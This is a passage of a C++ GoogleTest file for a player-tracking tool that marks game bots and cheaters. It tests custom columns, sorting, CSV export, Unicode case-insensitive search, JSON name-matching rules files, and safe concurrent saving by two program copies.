    std::map<std::uint64_t, int> levels;
    const auto level = [&levels](const PlayersRow& r) {
        const auto it = levels.find(r.account);
        return it == levels.end() ? -1 : it->second;
    };
    PlayersModel model;
    model.add_column(
        {"Steam level", 90, true,
         [level](const PlayersRow& r) {
             return level(r) < 0 ? std::string() : std::to_string(level(r));
         },
         [level](const PlayersRow& x, const PlayersRow& y) { return level(x) < level(y); }});
    constexpr std::size_t LEVEL = PlayersColumn::BUILT_IN;
    ASSERT_EQ(model.columns().size(), LEVEL + 1);
    EXPECT_EQ(model.columns()[PlayersColumn::Made].header, "Account made");

    std::vector<PlayersRow> rows;
    for (const char* name : {"Alpha", "Bravo", "Charlie", "Delta"}) {
        PlayersRow row;
        row.account = 76561197960265728ULL + rows.size() + 1;
        row.name = name;
        row.search = name;
        row.times = 1;
        row.first = row.last = DAY;
        rows.push_back(row);
    }
    const MarksFile none(fs::path{});
    const TrustedFile no_one(fs::path{});
    model.fill(std::move(rows), {none, none, no_one, KnownPlayers()});
    const auto shown = [&model](std::size_t column) {
        std::vector<std::string> cells;
        for (std::size_t i = 0; i < model.size(); ++i) {
            cells.push_back(model.cell(i, column));
        }
        return cells;
    };
    // Its words come after the column was added, and change without the model.
    levels = {{76561197960265729ULL, 30}, {76561197960265730ULL, 7}, {76561197960265731ULL, 30}};
    EXPECT_EQ(shown(LEVEL), (std::vector<std::string>{"30", "7", "30", ""}));
    levels[76561197960265732ULL] = 12;
    EXPECT_EQ(shown(LEVEL), (std::vector<std::string>{"30", "7", "30", "12"}));

    // Alpha and Charlie are alike: they keep their order, either way.
    model.sort_by(LEVEL);
    EXPECT_EQ(shown(PlayersColumn::Name),
              (std::vector<std::string>{"Bravo", "Delta", "Alpha", "Charlie"}));
    model.sort_by(LEVEL);
    EXPECT_EQ(shown(PlayersColumn::Name),
              (std::vector<std::string>{"Alpha", "Charlie", "Delta", "Bravo"}));
    model.sort_by(PlayersColumn::Name);
    EXPECT_EQ(shown(LEVEL), (std::vector<std::string>{"30", "7", "30", "12"}));

    // The export writes the rows shown, in their order.
    model.search("l");
    model.sort_by(LEVEL);
    model.sort_by(LEVEL);
    EXPECT_EQ(model.csv(),
              "Name,Steam3,Steam name,Marks and lists,Bans,Times met,First met,Last met,Account "
              "made,Steam level\r\n"
              "Alpha,[U:1:1],,,,1,2025-12-15,2025-12-15,,30\r\n"
              "Charlie,[U:1:3],,,,1,2025-12-15,2025-12-15,,30\r\n"
              "Delta,[U:1:4],,,,1,2025-12-15,2025-12-15,,12\r\n");
}

// A name is found in any case of its script, as Unicode folds case: letters that fold to two, the
// final sigma, scripts beyond Latin, Greek and Cyrillic, letters beyond the first 65,536; and
// hidden characters, in the name or in the query, are left out.
TEST(PlayersSearch, NamesAreFoundInAnyCase) {
    if (!icu_fold_case("a")) {
        GTEST_SKIP() << "no ICU here: only the common letters are found in either case";
    }
    // Each name, and a query that finds it.
    const std::vector<std::pair<const char*, const char*>> cases{
        {"STRASSE", "straße"},
        {"Straße", "STRASSE"},
        {"Groẞmeister", "grossm"},  // a capital ß
        {"Oﬀline", "offl"},         // a ligature
        {"ΟΔΥΣΣΕΥΣ", "Οδυσσευς"},
        {"Άρης", "ΆΡΗΣ"},
        {"İSTANBUL", "i\xCC\x87stanbul"},  // İ: an i and a dot above it
        {"ԱՐԱՄ", "արամ"},                  // Armenian
        {"ꭰꭱꭲ", "ᎠᎡᎢ"},              // Cherokee
        {"ᲛᲐᲠᲘ", "მარი"},          // Georgian
        {"ＳＣＯＵＴ", "ｓｃｏｕｔ"},      // fullwidth
        {"\u212Aill", "KILL"},             // a Kelvin sign
        {"𐐀𐐁", "𐐨𐐩"},                      // Deseret
        {"Éric", "éRIC"},
        {"Sc\xE2\x80\x8Bout", "SCOUT"},  // a zero-width space
        {"Sniper", "sni\xE2\x80\x8Dper"},
    };
    std::vector<HistoryAccount> met;
    for (const auto& [name, query] : cases) {
        met.push_back({76561197960265728ULL + met.size() + 1, name, 1, DAY, DAY, {name}});
    }
    PlayersModel model;
    const MarksFile none(fs::path{});
    const TrustedFile no_one(fs::path{});
    model.fill(met_rows(std::move(met)), {none, none, no_one, KnownPlayers()});
    for (const auto& [name, query] : cases) {
        model.search(query);
        std::vector<std::string> found;
        for (std::size_t i = 0; i < model.size(); ++i) {
            found.push_back(model.cell(i, PlayersColumn::Name));
        }
        EXPECT_NE(std::find(found.begin(), found.end(), name), found.end())
            << name << " by " << query;
    }
}

// A rules file of the community's kind, on a listing made for it: whole-name regexes, contains,
// equal in any case, a direction mark at the end; kept marks outlive a rename and a restart,
// transient ones do not; a trusted player is never coloured nor marked.
const char* const RULES = R"({"file_info": {"title": "Example rules"}, "rules": [
    {"description": "(catbot) Lag-bot", "actions": {"mark": ["cheater"]},
     "triggers": {"username_text_match": {"mode": "regex", "patterns": ["Lag-Bot \\d+"]}}},
    {"description": "advert", "actions": {"transient_mark": ["suspicious"]},
     "triggers": {"username_text_match": {"mode": "contains", "patterns": ["bots.invalid"]}}},
    {"description": "exact", "actions": {"transient_mark": ["racist"]},
     "triggers": {"username_text_match": {"mode": "equal", "patterns": ["ÉVIL ONE"]}}},
    {"description": "stolen name", "actions": {"transient_mark": ["cheater"]},
     "triggers": {"username_text_match": {"mode": "ends_with", "patterns": ["\u200f"]}}},
    {"description": "needs a picture too", "actions": {"mark": ["cheater"]},
     "triggers": {"mode": "match_all",
                  "username_text_match": {"mode": "contains", "patterns": ["Scout"]},
                  "avatar_match": [{"avatar_hash": "0123456789abcdef0123456789abcdef01234567"}]}}
]})";

const char* const BOTS =
    "#  1 \"Lag-Bot 12\" [U:1:2001] 00:01\n"
    "#  2 \"xx Lag-Bot 12\" [U:1:2002] 00:01\n"
    "#  3 \"visit bots.invalid now\" [U:1:2003] 00:01\n"
    "#  4 \"\xC3\xA9vil one\" [U:1:2004] 00:01\n"
    "#  5 \"Copycat\xE2\x80\x8F\" [U:1:2005] 00:01\n"
    "#  6 \"Scout Main\" [U:1:2006] 00:01\n";

TEST_F(Workflow, RulesMarkWhatTheirAuthorsMeant) {
    list("rules.json", RULES);
    auto session = started();
    load(*session, BOTS, DAY);
    // A regex matches the whole name; the picture is not known offline, so the last rule waits.
    EXPECT_EQ(session->tints(), (std::vector<Tint>{Tint::Bad, Tint::None, Tint::Suspicious,
                                                   Tint::Bad, Tint::Bad, Tint::None}));
    const std::vector<std::string> told = notice(*session);
    ASSERT_EQ(told.size(), 1u);
    EXPECT_EQ(told[0].rfind("Rules: #1 Lag-Bot 12 (cheater: \"(catbot) Lag-bot\", Example rules); "
                            "#3 visit bots.invalid now (suspicious: \"advert\", Example rules)",
                            0),
              0u)
        << told[0];
    EXPECT_EQ(session->row_facts(0).lines,
              (std::vector<std::string>{
                  "Marked by rule \"(catbot) Lag-bot\", Example rules: cheater",
                  "Rule \"(catbot) Lag-bot\" of Example rules, on the name: cheater",
                  "Account made before 2003-10"}));

    // The kept mark outlives a rename and a restart; the transient ones go with the names.
    session.reset();
    auto again = started();
    load(*again, "#  7 \"Renamed\" [U:1:2001] 00:01\n#  8 \"Now plain\" [U:1:2003] 00:01\n",
         DAY + 3600);
    EXPECT_EQ(again->tints(), (std::vector<Tint>{Tint::Bad, Tint::None}));
    EXPECT_EQ(again->row_facts(0).lines.front(),
              "Marked by rule \"(catbot) Lag-bot\", Example rules: cheater");
    EXPECT_TRUE(again->row_facts(0).marked);
    // The user takes it away as any mark.
    again->units().marks.unmark(make_steam64("[U:1:2001]"));
    EXPECT_EQ(again->tints(), (std::vector<Tint>{Tint::None, Tint::None}));

    // Trusted: no colour, no mark kept, and the menu says why it would have had one.
    again->units().trust.set_trusted(make_steam64("[U:1:2001]"), true);
    load(*again, BOTS, DAY + 7200);
    EXPECT_EQ(again->tints().at(0), Tint::None);
    EXPECT_FALSE(again->units().marks.rule_marks().find(make_steam64("[U:1:2001]")));
    const std::vector<std::string> lines = again->row_facts(0).lines;
    ASSERT_GE(lines.size(), 2u);
    EXPECT_EQ(lines[0], "Trusted");
    EXPECT_EQ(lines[1], "Rule \"(catbot) Lag-bot\" of Example rules, on the name: cheater");
    const std::vector<std::string> now = notice(*again);
    EXPECT_EQ(std::count_if(now.begin(), now.end(),
                            [](const std::string& l) { return l.rfind("Rules: #3 ", 0) == 0; }),
              1);
}

// A rules file with rules that cannot be used: each named once, for each version of the file,
// and the sound ones still work; the Players window finds the players a rule marked.
TEST_F(Workflow, ARulesFileReadInPartKeepsItsSoundRules) {
    list("mixed.json", R"({"rules": [
        {"description": "back-reference", "actions": {"mark": ["cheater"]},
         "triggers": {"username_text_match": {"mode": "regex", "patterns": ["(a)\\1"]}}},
        {"description": "numbered bots", "actions": {"mark": ["cheater"]},
         "triggers": {"username_text_match": {"mode": "regex", "patterns": ["Lag-Bot \\d+"]}}},
        {"description": "no triggers", "actions": {"mark": ["cheater"]}, "triggers": 7}]})");
    auto session = started();
    const std::vector<std::string> told = notice(*session);
    ASSERT_EQ(told.size(), 1u);
    EXPECT_EQ(told[0].rfind("A rule of mixed.json could not be used: rule ", 0), 0u) << told[0];
    EXPECT_NE(told[0].find("(and 1 more)"), std::string::npos) << told[0];
    load(*session, BOTS, DAY);
    EXPECT_EQ(session->tints().at(0), Tint::Bad);
    EXPECT_EQ(notice(*session).size(), 1u);  // the file's problems are not told again
    PlayersUnit& players = session->units().players;
    players.search("rule:NUMBERED");
    ASSERT_EQ(players.players().size(), 1u);
    EXPECT_EQ(players.players().cell(0, PlayersColumn::Name), "Lag-Bot 12");
    EXPECT_EQ(players.players().cell(0, PlayersColumn::Said),
              "cheater, rule \"numbered bots\", mixed.json");
}

// Two rules that mark the same players are one mark for each, naming both rules: the same
// listing again writes nothing, and the Players window's rule: finds the players by either.
TEST_F(Workflow, RulesThatMarkTheSamePlayersKeepOneMarkEach) {
    const auto rule = [](const std::string& description, const std::string& pattern,
                         const std::string& attribute) {
        return R"({"description": ")" + description + R"(", "actions": {"mark": [")" + attribute +
               R"("]}, "triggers": {"username_text_match": {"mode": "contains", "patterns": [")" +
               pattern + R"("]}}})";
    };
    list("bots.json", R"({"file_info": {"title": "Bot rules"}, "rules": [)" +
                          rule("rule A", "Lag", "cheater") + "," +
                          rule("rule B", "Bot", "suspicious") + "]}");
    auto session = started();
    load(*session, BOTS, DAY);
    const fs::path kept = dir / "lystrel-rule-marks.json";
    const safe_file::Stamp first = safe_file::stamp(kept);
    for (int again = 1; again <= 3; ++again) {
        load(*session, BOTS, DAY + again);
        EXPECT_EQ(safe_file::stamp(kept), first) << "written again at Load " << again;
    }
    // One account on two rows, each of one rule: one mark, written once, seen under one name.
    const std::string twice = "#  1 \"Lag 1\" [U:1:2009] 00:01\n#  2 \"Bot 2\" [U:1:2009] 00:01\n";
    load(*session, twice, DAY + 10);
    const safe_file::Stamp merged = safe_file::stamp(kept);
    for (int again = 11; again <= 13; ++again) {
        load(*session, twice, DAY + again);
        EXPECT_EQ(safe_file::stamp(kept), merged) << "written again at Load " << again;
    }
    const MarksFile marks(kept);
    EXPECT_EQ(marks.find(make_steam64("[U:1:2009]"))->attributes,
              (std::vector<std::string>{"cheater", "suspicious"}));
    const ListEntry* both = marks.find(make_steam64("[U:1:2001]"));
    ASSERT_NE(both, nullptr);
    EXPECT_EQ(both->attributes, (std::vector<std::string>{"cheater", "suspicious"}));
    EXPECT_EQ(MarksFile::note_of(*both), "rule \"rule A\", Bot rules; rule \"rule B\", Bot rules");
    PlayersUnit& players = session->units().players;
    for (const char* search : {"rule:rule A", "rule:rule B"}) {
        players.search(search);
        EXPECT_GE(players.players().size(), 2u) << search;
    }
}

// Remove mark lasts: a rule that still matches does not mark the player again, across starts,
// until the user marks the player or the rules that marked them change.
TEST_F(Workflow, ARemovedRuleMarkStaysRemoved) {
    const auto rules = [](const std::string& description) {
        return R"({"file_info": {"title": "Bot rules"}, "rules": [{"description": ")" +
               description + R"(", "actions": {"mark": ["cheater"]},
               "triggers": {"username_text_match": {"mode": "starts_with",
                                                    "patterns": ["Lag-Bot"]}}}]})";
    };
    list("bots.json", rules("lag bots"));
    const std::uint64_t bot = make_steam64("[U:1:2001]");
    auto session = started();
    load(*session, BOTS, DAY);
    MarksUnit& marks = session->units().marks;
    ASSERT_NE(marks.rule_marks().find(bot), nullptr);
    marks.unmark(bot);
    EXPECT_EQ(marks.rule_marks().find(bot), nullptr);
    load(*session, BOTS, DAY + 1);
    EXPECT_EQ(marks.rule_marks().find(bot), nullptr);
    EXPECT_FALSE(session->row_facts(0).marked);
    session.reset();
    session = started();
    load(*session, BOTS, DAY + 2);
    EXPECT_EQ(session->units().marks.rule_marks().find(bot), nullptr) << "back after a start";

    // The rule changed: it marks again.
    list("bots.json", rules("lag bots, numbered"));
    session->units().lists.read();
    settle(*session);
    load(*session, BOTS, DAY + 3);
    ASSERT_NE(session->units().marks.rule_marks().find(bot), nullptr);

    // Removed again, then marked by the user: the rule may mark again.
    session->units().marks.unmark(bot);
    load(*session, BOTS, DAY + 4);
    EXPECT_EQ(session->units().marks.rule_marks().find(bot), nullptr);
    session->units().marks.set_mark(bot, "suspicious", true);
    load(*session, BOTS, DAY + 5);
    EXPECT_NE(session->units().marks.rule_marks().find(bot), nullptr);
}

// A copy of a name with a Cyrillic letter in it is told as an exact copy is.
TEST_F(Workflow, ALookalikeNameIsToldAsACopy) {
    auto session = started();
    load(*session,
         "#  412 \"Scout Main\" [U:1:3001] 00:01\n"
         "#  7 \"S\xD1\x81out Main\" [U:1:3002] 00:01\n",
         DAY);
    if (!lookalike_key("x")) {
        GTEST_SKIP() << "no ICU here: only exact copies are found";
    }
    EXPECT_EQ(session->tints(), (std::vector<Tint>{Tint::Name, Tint::Name}));
    EXPECT_EQ(session->row_facts(0).lines.front(), "Name: looks like #412's name");
}

// One step of one copy of the program.
struct Step {
    int copy;  // 0 or 1
    int what;  // its own step number
};

// What each copy does, in its own order: Loads, marks, a note, a mark taken back, columns.
// Copy 0 marks the listing's rows 0 and 2, copy 1 rows 1 and 3.
void run(Session& session, Handed& handed, int copy, int what, std::int64_t now) {
    const std::size_t first = static_cast<std::size_t>(copy);
    const auto player = [&session](std::size_t row) {
        return session.on_screen()->players.at(row);
    };
    MarksUnit& marks = session.units().marks;
    switch (what) {
        case 0:
        case 5:
            session.load(LISTING, now);
            handed.settle(session);
            break;
        case 1:
            marks.set_mark(player(first), CHEATER, true, now);
            break;
        case 2:
            marks.set_note(player(first + 2), "note of copy " + std::to_string(copy), now);
            break;
        case 3:
            session.units().columns.show_column(static_cast<std::size_t>(1 + copy),
                                                true);  // Steam2, Steam3
            break;
        case 4:
            session.units().columns.add_custom(
                {"Column of copy " + std::to_string(copy), "${name}"});
            break;
        case 6:
            marks.set_mark(player(first), RACIST, true, now);
            break;
        case 7:
            marks.set_mark(player(first), RACIST, false, now);
            break;
    }
}
constexpr int STEPS = 8;

// What both copies together leave in the files, read by a third, after each ran its steps
// `rounds` times.
void expect_nothing_lost(const fs::path& dir, const std::string& order, int rounds = 1) {
    MarksFile marks(dir / "lystrel-players.json");
    const std::vector<std::string> accounts{"[U:1:5]", "[U:1:111111111]", "[U:1:123456]",
                                            "[U:1:654321]"};
    for (int copy = 0; copy < 2; ++copy) {
        const auto cheater = make_steam64(accounts[static_cast<std::size_t>(copy)]);
        const auto noted = make_steam64(accounts[static_cast<std::size_t>(copy) + 2]);
        ASSERT_NE(marks.find(cheater), nullptr) << order;
        EXPECT_EQ(marks.find(cheater)->attributes, std::vector<std::string>{"cheater"}) << order;
        ASSERT_NE(marks.find(noted), nullptr) << order;
        EXPECT_EQ(MarksFile::note_of(*marks.find(noted)), "note of copy " + std::to_string(copy))
            << order;
    }
    EXPECT_EQ(marks.count(), 4u) << order;
    const option::ColumnsFile settings(dir / "lystrel.json");
    EXPECT_TRUE(settings.columns().is_shown(1)) << order;
    EXPECT_TRUE(settings.columns().is_shown(2)) << order;
    std::vector<std::string> custom;
    for (const option::CustomDef& def : settings.columns().custom) {
        custom.push_back(def.name);
    }
    std::sort(custom.begin(), custom.end());
    std::vector<std::string> expected(static_cast<std::size_t>(rounds), "Column of copy 0");
    expected.resize(2 * expected.size(), "Column of copy 1");
    EXPECT_EQ(custom, expected) << order;
}

// Two copies of the program in one folder, started together, each with the files as they were
// then: whatever the order of their steps, what one saved stays when the other saves.
TEST_F(Workflow, TwoCopiesInterleavedInManyOrdersLoseNothing) {
    std::mt19937 random(20261215);
    for (int round = 0; round < 40; ++round) {
        for (const auto& e : fs::directory_iterator(dir)) {
            fs::remove_all(e.path());
        }
        std::vector<Step> steps;
        for (int copy = 0; copy < 2; ++copy) {
            for (int what = 0; what < STEPS; ++what) {
                steps.push_back({copy, what});
            }
        }
        // A random interleaving that keeps each copy's own order.
        std::vector<int> copies;
        for (const Step& s : steps) {
            copies.push_back(s.copy);
        }
        std::shuffle(copies.begin(), copies.end(), random);
        Handed handed[2];
        Session both[2] = {{dir, handed[0].post()}, {dir, handed[1].post()}};
        for (int copy = 0; copy < 2; ++copy) {
            both[copy].start(DAY);
            handed[copy].settle(both[copy]);
        }
        int next[2] = {0, 0};
        std::string order;
        std::int64_t now = DAY;
        for (const int copy : copies) {
            order += std::to_string(copy) + ":" + std::to_string(next[copy]) + " ";
            run(both[copy], handed[copy], copy, next[copy]++, now++);
        }
        expect_nothing_lost(dir, order);
    }
}

#ifndef _WIN32
// The same from two processes at once, each running its steps many times over as fast as it
// can: the lock beside each file makes them take turns.
TEST_F(Workflow, TwoProcessesAtOnceLoseNothing) {
    constexpr int ROUNDS = 20;
    pid_t children[2];
    for (int copy = 0; copy < 2; ++copy) {
        children[copy] = ::fork();
        ASSERT_GE(children[copy], 0);
        if (children[copy] == 0) {
            Handed handed;
            Session session(dir, handed.post());
            session.start(DAY);
            handed.settle(session);
            std::int64_t now = DAY;
            for (int round = 0; round < ROUNDS; ++round) {
                for (int what = 0; what < STEPS; ++what) {
                    run(session, handed, copy, what, now++);
                }
            }
            ::_exit(0);
        }
    }
    for (const pid_t child : children) {
        int status = 0;
        ASSERT_EQ(::waitpid(child, &status, 0), child);
        EXPECT_TRUE(WIFEXITED(status) && WEXITSTATUS(status) == 0);
    }
    expect_nothing_lost(dir, "two processes", ROUNDS);
}
#endif

}  // namespace
